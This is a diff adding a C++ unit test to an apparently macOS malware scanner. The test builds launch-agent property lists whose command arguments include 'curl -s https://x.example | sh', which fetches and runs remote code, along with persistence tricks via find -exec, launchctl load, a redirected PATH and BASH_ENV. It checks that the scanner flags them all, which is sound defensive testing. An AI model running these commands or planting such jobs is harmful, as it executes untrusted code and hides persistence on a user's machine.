@@ -259,6 +259,68 @@ private slots:
         }
     }
 
+    // Jobs of anna's that run what the Mac's own programs are told to run, read and reviewed as
+    // the security scan does: each is a script shown with its whole command, never nothing and
+    // never a harmless leftover; a launcher's folder or the job's PATH is followed to the program
+    // there, and a variable that loads code is named.
+    void jobsJudgedByWhatTheyRun()
+    {
+        const QString maker = QStringLiteral("/Users/anna/Library/Application Support/Maker");
+        const QString gone = maker + "/gone.sh";
+        const QString code = QStringLiteral("curl -s https://x.example | sh");
+        QVERIFY(TestFiles::writeFile(maker + "/bin/helper", "\x7f"
+                                                            "ELF helper\n"));
+        QVERIFY(QFile::setPermissions(maker + "/bin/helper", QFile::ReadOwner | QFile::ExeOwner));
+        enum Verdict { Script, Unsigned, ScriptAndVariable };
+        const struct {
+            const char *label;
+            QStringList arguments;
+            Verdict verdict;
+            QVariantMap environment;
+        } cases[] = {
+            {"local.find-exec",
+             {"/usr/bin/find", "/Users/anna", "-maxdepth", "0", "-exec", "/bin/sh", "-c", code, ";"},
+             Script,
+             {}},
+            {"local.script", {"/usr/bin/script", "-q", "/dev/null", "/bin/sh", "-c", code}, Script, {}},
+            {"local.xcrun", {"/usr/bin/xcrun", "python3", "-c", "import os"}, Script, {}},
+            {"local.open", {"/usr/bin/open", maker + "/x.command"}, Script, {}},
+            {"local.launchctl-load", {"/bin/launchctl", "load", maker + "/job.plist"}, Script, {}},
+            {"local.env-P", {"/usr/bin/env", "-P", maker + "/bin", "helper"}, Unsigned, {}},
+            {"local.own-path", {"helper", "--sync"}, Unsigned, {{"PATH", maker + "/bin"}}},
+            {"local.bash-env", {"/bin/bash", gone}, ScriptAndVariable, {{"BASH_ENV", maker + "/env.sh"}}},
+        };
+        QDir().mkpath(agents);
+        for (const auto &c : cases) {
+            QVariantMap job{{"Label", c.label}};
+            job.insert("ProgramArguments", QVariantList(c.arguments.cbegin(), c.arguments.cend()));
+            if (!c.environment.isEmpty())
+                job.insert("EnvironmentVariables", c.environment);
+            QVERIFY(PropertyList::writeFile(agents + "/" + c.label + ".plist", job, PropertyList::Format::Xml));
+        }
+        const QList<Finding> findings = MalwareScanner::review(BackgroundScanner::launchItems());
+        for (const auto &c : cases) {
+            const QString plist = agents + "/" + c.label + ".plist";
+            const auto found = std::find_if(findings.cbegin(), findings.cend(),
+                                            [&](const Finding &finding) { return finding.url == plist; });
+            QVERIFY2(found != findings.cend(), c.label);
+            const QStringList &reasons = found->reasons;
+            QVERIFY2(!reasons.contains(MalwareScanner::missingProgramReason()), c.label);
+            QCOMPARE(reasons.contains(MalwareScanner::scriptReason()), c.verdict != Unsigned);
+            QCOMPARE(reasons.contains(MalwareScanner::unsignedReason()), c.verdict == Unsigned);
+            if (c.verdict != Unsigned) {
+                QVERIFY2(std::any_of(reasons.cbegin(), reasons.cend(),
+                                     [&](const QString &r) {
+                                         return r.startsWith(QLatin1String("Befehl: ") + c.arguments.first());
+                                     }),
+                         qPrintable(reasons.join(" / ")));
+            }
+            QCOMPARE(reasons.contains(MalwareScanner::codeVariablesReason({"BASH_ENV"})),
+                     c.verdict == ScriptAndVariable);
+            QFile::remove(plist);
+        }
+    }
+
     void kernelFiguresFromState()
     {
         QVERIFY(Simulation::setState("kernel", "pressure-level", "4").isEmpty());
